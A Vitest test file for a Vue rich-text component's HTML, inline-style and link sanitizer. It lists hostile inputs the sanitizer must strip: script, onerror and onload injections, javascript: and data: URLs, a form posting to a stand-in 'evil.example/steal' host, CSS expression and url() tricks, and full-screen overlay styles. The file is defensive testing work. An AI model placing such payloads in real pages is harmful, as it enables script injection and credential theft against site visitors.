// @vitest-environment jsdom
import { afterEach, describe, expect, it, vi } from 'vitest';
import { mount } from '@vue/test-utils';
import { filterStyle, sanitizeHtml } from './sanitize';
import RichText from './RichText.vue';

// Hostile HTML as a service might send it. Each row names what must not survive.
const hostile: Array<[name: string, html: string, banned: RegExp]> = [
  ['img onerror', '<img src="x.png" onerror="alert(1)">', /onerror/i],
  ['script', '<p>a</p><script>alert(1)</script>', /<script/i],
  ['javascript: link', '<a href="javascript:alert(1)">x</a>', /javascript:/i],
  ['svg onload', '<svg onload="alert(1)"><circle r="1"/></svg>', /onload/i],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', /iframe|srcdoc/i],
  ['form action', '<form action="https://evil.example/steal"><input name="p"><button>go</button></form>', /<form|action=|<input/i],
  ['style tag', '<style>body{display:none}</style><p>x</p>', /<style/i],
  ['object', '<object data="evil.swf"></object>', /<object/i],
];

describe('rich text sanitising', () => {
  it.each(hostile)('removes %s', (_name, html, banned) => {
    expect(sanitizeHtml(html)).not.toMatch(banned);
  });

  it('the check can fail: the raw HTML does hold what is banned', () => {
    for (const [, html, banned] of hostile) expect(html).toMatch(banned);
  });

  it('keeps pictures, their src and the styles that fit them to the column, and plain formatting', () => {
    const out = sanitizeHtml('<p><b>粗体</b></p><img style="width:100%;height:auto;display:block;" src="/media/a.png">');
    expect(out).toContain('<b>粗体</b>');
    expect(out).toContain('src="/media/a.png"');
    expect(out).toContain('style="width: 100%; height: auto; display: block;"');
  });

  it('the component renders only the sanitised markup', () => {
    const w = mount(RichText, { props: { nodes: '<img src="a.png" onerror="window.__pwned=1"><p>ok</p>' } });
    expect(w.html()).toContain('<p>ok</p>');
    expect(w.find('img').attributes('onerror')).toBeUndefined();
    expect(mount(RichText, { props: { nodes: null } }).text()).toBe('');
  });
});

describe('inline styles', () => {
  // [style as the service sends it, what is left of it]
  const cases: Array<[string, string]> = [
    // What the picture rewrite inserts, and text formatting as editors write it.
    ['max-width: 100%;', 'max-width: 100%;'],
    ['max-width: 100%;width:100%;', 'max-width: 100%; width: 100%;'],
    ['color:#333; background-color: rgb(255, 250, 230); font-size:16px; font-weight:bold', 'color: #333; background-color: rgb(255, 250, 230); font-size: 16px; font-weight: bold;'],
    ['text-align:center;text-indent:2em;line-height:1.8;letter-spacing:1px', 'text-align: center; text-indent: 2em; line-height: 1.8; letter-spacing: 1px;'],
    ['font-family: "Microsoft YaHei", sans-serif; font-style: italic; text-decoration: underline', 'font-family: "Microsoft YaHei", sans-serif; font-style: italic; text-decoration: underline;'],
    ['margin: 0 auto; padding: 10px 20px; border: 1px solid #ddd; display: block; float: left', 'margin: 0 auto; padding: 10px 20px; border: 1px solid #ddd; display: block; float: left;'],
    ['COLOR: Red !important; vertical-align: middle', 'color: Red; vertical-align: middle;'],
    // Positioning and stacking over the app.
    ['position: fixed; inset: 0; z-index: 99999; color: red', 'color: red;'],
    ['position:absolute;top:0;left:0;right:0;bottom:0', ''],
    ['transform: translateY(-500px); translate: 0 -500px; rotate: 10deg; scale: 40', ''],
    ['margin-top: -2000px; margin: 0 0 0 -50%; text-indent: -9999px', ''],
    ['vertical-align: -3000px; line-height: 20px', 'line-height: 20px;'],
    // Sizes past the column, and sizes the column cannot bound.
    ['width: 2000px; width: 100vw; width: 101%; width: calc(100% + 1px); min-width: 1000px', ''],
    ['height: 100vh; max-height: 3000px; height: 100%; height: auto', 'height: auto;'],
    ['display: flex; display: contents; float: inline-start', ''],
    // Addresses, functions and tricks that hide a property or a value.
    ['background: url(https://evil.example/t.png); background-image: url(x); color: var(--x)', ''],
    ['width: expression(alert(1)); behavior: url(x.htc); -moz-binding: url(x)', ''],
    ['posi\\tion: fixed; color: r\\65 d; font-size: 12px /* ; position: fixed */', ''],
    ['content: "x"; cursor: pointer; opacity: 0; pointer-events: auto; visibility: visible', ''],
    ['color: red; ; :; novalue; color:', 'color: red;'],
  ];

  it.each(cases)('%j keeps %j', (style, kept) => {
    expect(filterStyle(style)).toBe(kept);
  });

  it('drops the attribute when nothing is left, and a full-screen link keeps only its text formatting', () => {
    const out = sanitizeHtml('<a href="https://evil.example/" style="position:fixed;inset:0;width:100vw;height:100vh;z-index:2147483647;display:block;color:blue">x</a><p style="position:fixed">y</p>');
    const doc = new DOMParser().parseFromString(out, 'text/html');
    expect(doc.querySelector('a')?.getAttribute('style')).toBe('display: block; color: blue;');
    expect(doc.querySelector('p')?.hasAttribute('style')).toBe(false);
  });
});

describe('links', () => {
  // [address, what the sanitised link carries: href, target, rel]
  const cases: Array<[string, [string | null, string | null, string | null]]> = [
    ['https://news.example/a?b=1#c', ['https://news.example/a?b=1#c', '_blank', 'noopener noreferrer']],
    [' HTTP://News.Example ', ['http://news.example/', '_blank', 'noopener noreferrer']],
    ['#part-2', ['#part-2', null, null]],
    ['javascript:alert(1)', [null, null, null]],
    ['data:text/html,<script>alert(1)</script>', [null, null, null]],
    ['mailto:a@b.example', [null, null, null]],
    ['tel:10086', [null, null, null]],
    ['/pages/user/login', [null, null, null]],
    ['//evil.example/x', [null, null, null]],
    ['other.html', [null, null, null]],
  ];

  it.each(cases)('%j becomes %j', (href, [want, target, rel]) => {
    const out = sanitizeHtml(`<a href="${href.replace(/"/g, '&quot;')}" target="_self" rel="opener">x</a>`);
    const a = new DOMParser().parseFromString(out, 'text/html').querySelector('a')!;
    expect([a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')]).toEqual([want, target, rel]);
  });

  afterEach(() => vi.restoreAllMocks());

  /** Clicks inside rich text held by a parent that listens for taps, as the comment card does. */
  function click(html: string, selector: string): { prevented: boolean; opened: unknown[][]; reachedParent: boolean } {
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    const parent = document.createElement('div');
    document.body.append(parent);
    let reachedParent = false;
    parent.addEventListener('click', () => (reachedParent = true));
    const w = mount(RichText, { props: { nodes: html }, attachTo: parent });
    const event = new MouseEvent('click', { bubbles: true, cancelable: true });
    w.find(selector).element.dispatchEvent(event);
    w.unmount();
    parent.remove();
    return { prevented: event.defaultPrevented, opened: open.mock.calls, reachedParent };
  }

  const NEWS = ['https://news.example/x', '_blank', 'noopener,noreferrer'];
  // [what, html, element clicked, window.open calls, whether the tap goes on to the parent]
  const clicks: Array<[string, string, string, unknown[][], boolean]> = [
    ['a web link (on its inner text)', '<p><a href="https://news.example/x"><b>新闻</b></a></p>', 'b', [NEWS], false],
    ['an image map area', '<img usemap="#m" src="a.png"><map name="m"><area shape="rect" coords="0,0,9,9" href="https://news.example/x"></map>', 'area', [NEWS], false],
    ['an anchor', '<a href="#nowhere">x</a>', 'a', [], false],
    ['another scheme', '<a href="mailto:a@b.example">x</a>', 'a', [], true],
    ['a relative address', '<a href="/pages/user/login">x</a>', 'a', [], true],
  ];

  it.each(clicks)('%s never moves the app\'s window; web links open apart without opener or referrer', (_what, html, selector, calls, bubbles) => {
    const before = location.href;
    const { prevented, opened, reachedParent } = click(html, selector);
    expect(prevented).toBe(true);
    expect(opened).toEqual(calls);
    expect(reachedParent).toBe(bubbles);
    expect(location.href).toBe(before);
  });
});
